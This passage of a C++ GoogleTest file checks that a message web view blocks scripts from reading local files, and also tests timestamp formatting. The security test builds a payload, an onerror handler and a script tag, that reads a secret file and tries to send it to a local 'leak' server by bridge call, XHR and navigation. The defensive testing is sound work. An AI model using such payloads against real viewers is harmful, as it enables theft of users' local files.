  // Answers any path and keeps the full target. It runs on the server's threads, which is why the
  // list is guarded by the mutex.
  server.Get(".*", [&](const httplib::Request& req, httplib::Response& res) {
    std::lock_guard<std::mutex> lock(mutex);
    requests.push_back(req.target);
    res.set_content("", "text/plain");
  });
  // Binding here and listening on a thread gives the test the port before it builds the message's
  // scripts, and requests can already connect.
  const int port = server.bind_to_any_port("127.0.0.1");
  std::thread serving([&] { server.listen_after_bind(); });
  home.Write("secret.txt", "vrm2-secret-4711");
  const std::string secret = "file://" + home.Path("secret.txt");
  const std::string away = "http://127.0.0.1:" + std::to_string(port) + "/leak?";
  // Builds a script that reads the file and then tries the page title, the program's bridge, a
  // request and a navigation. `from` marks whether the handler or the script element got through.
  // It uses single quotes only, so it also fits inside the onerror attribute, and the navigation
  // comes last because it leaves the page.
  const auto steal = [&](const std::string& from) {
    return "var x=new XMLHttpRequest();x.open('GET','" + secret + "',false);x.send();var t=x.responseText;"
           "window.top.document.title='" + from + ":'+t;"
           "try{window.external.OpenUrl('" + away + from + "='+t);}catch(e){}"
           "var y=new XMLHttpRequest();y.open('GET','" + away + from + "='+t,false);try{y.send();}catch(e){}"
           "location.href='" + away + from + "='+t;";
  };
  MessageRecord r;
  r.dataid = 9;
  r.title = "Notice";
  r.timeText = "2025-12-13 08:00:00";
  // The picture does not exist, so loading it fails and its handler runs without a click. The link
  // is for the last step, where an ordinary click must still work.
  r.content = "<p>Dear customer</p><img src=\"missing.png\" onerror=\"" + steal("handler") + "\"><script>" +
              steal("script") + "</script><a id=\"more\" href=\"http://example.test/more\">more</a>";
  C().WriteDetailPage(&r, 0);
  // The centre itself has a fake view here, so its frame element is copied into a small page that
  // the engine can load from disk.
  home.Write("webdlg/centre.html", "<html><head><title>centre</title></head><body><div id=\"zk_right\">" +
                                       C().GetElementHtml(u"zk_right").ToUtf8() + "</div></body></html>");

  // Without the fake's maker, CreateWebView builds the program's own view.
  SetWebViewMaker(nullptr);
  std::unique_ptr<IWebView> view = CreateWebView(WebViewKind::Scripted);
  // The thread is joined before the skip returns; destroying a std::thread that can still be
  // joined ends the whole program.
  if (std::string(view->BackendName()) != "engine") {
    server.stop();
    serving.join();
    GTEST_SKIP() << "the web engine cannot start here";
  }
  HWND host = CreateWindowExW(0, AfxRegisterWndClass(0), u"message host", WS_POPUP | WS_VISIBLE, 0, 0, 660, 500,
                              nullptr, 0, nullptr, nullptr);
  ASSERT_TRUE(view->Create(host, RECT{0, 0, 640, 480}, 4711));
  bool complete = false;
  std::vector<std::string> bridged;
  view->Events().documentComplete = [&](const CString&) { complete = true; };
  view->Events().externalCall = [&](const CString& name, const std::vector<CString>& args) {
    bridged.push_back(name.ToUtf8() + (args.empty() ? "" : " " + args[0].ToUtf8()));
  };
  std::vector<std::string> links;
  view->Events().linkClicked = [&](const CString& href) { links.push_back(href.ToUtf8()); };
  view->Navigate(CString::FromUtf8("file://" + home.Path("webdlg/centre.html")));
  // The engine talks to its page process through the event loop: it is served while waiting.
  const auto serve = [&](const std::function<bool()>& done) {
    // Real time is measured, since the test clock stands still. Each round waits at most 50 ms for
    // Qt and then serves the program's own message queue; after 60 seconds the caller gets false.
    QElapsedTimer clock;
    clock.start();
    while (!done() && clock.elapsed() < 60000) {
      QCoreApplication::processEvents(QEventLoop::WaitForMoreEvents, 50);
      PumpMessages();
    }
    return done();
  };
  // Loaded with its frame; then what the page shows and what its frame holds now.
  const bool loaded = serve([&] { return complete; });
  // The title and the frame's text are the two places where a script that had read the file would
  // leave what it read. The answer comes through a callback, so it has to be waited for.
  CString state;
  bool answered = false;
  if (loaded)
    view->RunScript(u"document.title+' | '+document.getElementById('mainiframe').contentDocument.body.innerText",
                    [&](bool, const CString& v) { state = v, answered = true; });
  serve([&] { return answered; });
  // The message's own link still reaches the program (its bridge is the view's, not the page's).
  if (loaded) view->RunScript(u"document.getElementById('mainiframe').contentDocument.getElementById('more').click()");
  serve([&] { return !links.empty(); });
  // The view goes first, because its callbacks refer to locals of this test. The checks wait until
  // the server's thread is joined, since a failing ASSERT returns at once and would leave it
  // running.
  view.reset();
  DestroyWindow(host);
  server.stop();
  serving.join();
  ASSERT_TRUE(loaded) << "the message page did not load";
  ASSERT_TRUE(answered);
  EXPECT_EQ(state.Find(u"vrm2-secret"), -1) << "a script of the message read the file: " << state.ToUtf8();
  EXPECT_NE(state.Find(u"Dear customer"), -1) << "the message is not shown: " << state.ToUtf8();
  // The server's thread has been joined by now, so the list can be read without the mutex.
  EXPECT_EQ(requests, std::vector<std::string>{});
  EXPECT_EQ(bridged, std::vector<std::string>{});
  EXPECT_EQ(links, std::vector<std::string>{"http://example.test/more"});
}
#endif

TEST(FormatTimestamp, UtcPlusTheUsersHours) {
  // The hours are added to UTC: midnight on the 13th at -5 is 19:00 on the 12th. One second past
  // 3001-01-01 07:59:59 gives an empty text. Fractions are cut towards zero, so -1500 ms counts as
  // -1 second and gives 23:59:59.
  const struct {
    int hours;
    std::int64_t ms;
    const char16_t* text;
  } rows[] = {{8, 0, u"1970-01-01 08:00:00"},
              {0, 32535244799000LL, u"3001-01-01 07:59:59"},
              {0, 32535244800000LL, u""},
              {0, -1500, u"1969-12-31 23:59:59"},
              {-5, 1765584000000LL, u"2025-12-12 19:00:00"}};
  for (const auto& row : rows) {
    SetTimeZone(row.hours);
    EXPECT_EQ(FormatTimestamp(row.ms), CString(row.text)) << row.ms;
  }
  // The zone is global, so it is set back for the tests that follow.
  SetTimeZone(0);
}

}  // namespace
